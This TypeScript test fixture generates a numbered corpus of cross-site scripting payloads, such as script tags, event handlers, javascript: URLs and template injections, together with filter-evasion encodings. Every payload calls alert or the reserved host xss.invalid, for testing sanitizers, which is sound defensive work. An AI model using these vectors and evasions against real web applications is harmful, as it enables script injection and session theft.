// A corpus of markup payloads in the classic filter-evasion forms, written for these tests: each tries to run
// `alert(n)` or to fetch an address on the reserved host `xss.invalid`, so that a payload that worked shows as a
// dialog, a script, a request or an element that the page should not hold.

/** The host every payload points at; `.invalid` never resolves. */
export const PAYLOAD_HOST = 'xss.invalid';

type Vector = (n: number) => string;

const url = (n: number) => `//${PAYLOAD_HOST}/${n}`;

/** Ways to start a script or a fetch from markup. */
const VECTORS: Vector[] = [
  (n) => `<script>alert(${n})</script>`,
  (n) => `<script src="${url(n)}.js"></script>`,
  (n) => `<img src=x onerror=alert(${n})>`,
  (n) => `<img src="${url(n)}.png">`,
  (n) => `<img src=javascript:alert(${n})>`,
  (n) => `<svg onload=alert(${n})>`,
  (n) => `<svg><script>alert(${n})</script></svg>`,
  (n) => `<body onload=alert(${n})>`,
  (n) => `<iframe src="javascript:alert(${n})"></iframe>`,
  (n) => `<iframe srcdoc="<script>alert(${n})</script>"></iframe>`,
  (n) => `<object data="${url(n)}"></object>`,
  (n) => `<embed src="${url(n)}">`,
  (n) => `<a href="javascript:alert(${n})">clic</a>`,
  (n) => `<input autofocus onfocus=alert(${n})>`,
  (n) => `<details open ontoggle=alert(${n})>`,
  (n) => `<video><source onerror=alert(${n})></video>`,
  (n) => `<audio src=x onerror=alert(${n})>`,
  (n) => `<marquee onstart=alert(${n})>`,
  (n) => `<style>@import '${url(n)}.css';</style>`,
  (n) => `<link rel=stylesheet href="${url(n)}.css">`,
  (n) => `<div style="background:url(${url(n)}.png)">x</div>`,
  (n) => `<meta http-equiv="refresh" content="0;url=javascript:alert(${n})">`,
  (n) => `<base href="${url(n)}/">`,
  (n) => `<form action="javascript:alert(${n})"><button>ok</button></form>`,
  (n) => `<math><mtext><img src=x onerror=alert(${n})></mtext></math>`,
  (n) => `<table background="${url(n)}.png"></table>`,
  (n) => `<b onmouseover=alert(${n})>gras</b>`,
  (n) => `<span style="x:expression(alert(${n}))">x</span>`,
];

/** Ways to write a vector so that a filter misses it. */
const EVASIONS: ((payload: string) => string)[] = [
  (payload) => payload,
  (payload) => payload.replace(/<([a-z]+)/g, (_tag, name: string) => `<${name.toUpperCase()}`),
  (payload) =>
    payload.replace(
      /<([a-z])([a-z]*)/g,
      (_tag, first: string, rest: string) => `<${first}${rest.toUpperCase()}`,
    ),
  (payload) => `"><${payload.slice(1)}`,
  (payload) => `'>${payload}`,
  (payload) => payload.replace(/ /g, '/'),
  (payload) => payload.replace(/ /g, '\t'),
  (payload) => payload.replace(/ /g, '\n'),
  (payload) => `<<${payload.slice(1)}`,
  (payload) => payload.replace(/alert/g, 'al\u0000ert'),
  (payload) => payload.replace(/javascript:/g, 'jav&#x09;ascript:'),
  (payload) =>
    payload.replace(/javascript:/g, '&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;'),
  (payload) => payload.replace(/alert\((\d+)\)/g, 'eval(atob("YWxlcnQoMSk="))'),
  (payload) => payload.replace(/alert/g, "top['al'+'ert']"),
  (payload) => `&lt;${payload.slice(1)}`,
  (payload) => `<!--${payload}-->`,
  (payload) => `<![CDATA[${payload}]]>`,
  (payload) => `Pomme ${payload} crue`,
];

/** Payloads that stand on their own, outside the vector × evasion table. */
const SINGLES: Vector[] = [
  (n) => `javascript:alert(${n})`,
  (n) => `JaVaScRiPt:alert(${n})`,
  (n) => ` javascript:alert(${n})`,
  (n) => `vbscript:msgbox(${n})`,
  (n) => `data:text/html,<script>alert(${n})</script>`,
  (n) => `data:image/svg+xml,<svg onload=alert(${n})>`,
  (n) => `http:${url(n)}.png`,
  (n) => `https:${url(n)}.png`,
  (n) => `${url(n)}.png`,
  (n) => `\\\\${PAYLOAD_HOST}\\${n}`,
  (n) => `%3Cscript%3Ealert(${n})%3C%2Fscript%3E`,
  (n) => `\u003cscript\u003ealert(${n})\u003c/script\u003e`,
  (n) => `＜script＞alert(${n})＜/script＞`,
  (n) => `\${alert(${n})}`,
  (n) => `{{constructor.constructor('alert(${n})')()}}`,
  (n) => `<noscript><p title="</noscript><img src=x onerror=alert(${n})>">`,
  (n) => `<template><img src=x onerror=alert(${n})></template>`,
  (n) => `<svg><animate onbegin=alert(${n}) attributeName=x dur=1s>`,
  (n) => `<x contenteditable onblur=alert(${n})>x`,
  (n) => `<textarea></textarea><img src=x onerror=alert(${n})>`,
];

/** Every payload, numbered from 1, each with its own number in its script or address. */
export function markupCorpus(): string[] {
  // Every vector in every evasion would make some 500; every other pair, in a checkerboard, keeps each vector
  // in half the evasions and each evasion on half the vectors.
  const templates: Vector[] = [
    ...VECTORS.flatMap((vector, v) =>
      EVASIONS.filter((_evade, e) => (v + e) % 2 === 0).map(
        (evade): Vector =>
          (n) =>
            evade(vector(n)),
      ),
    ),
    ...SINGLES,
  ];
  return templates.map((template, index) => template(index + 1));
}
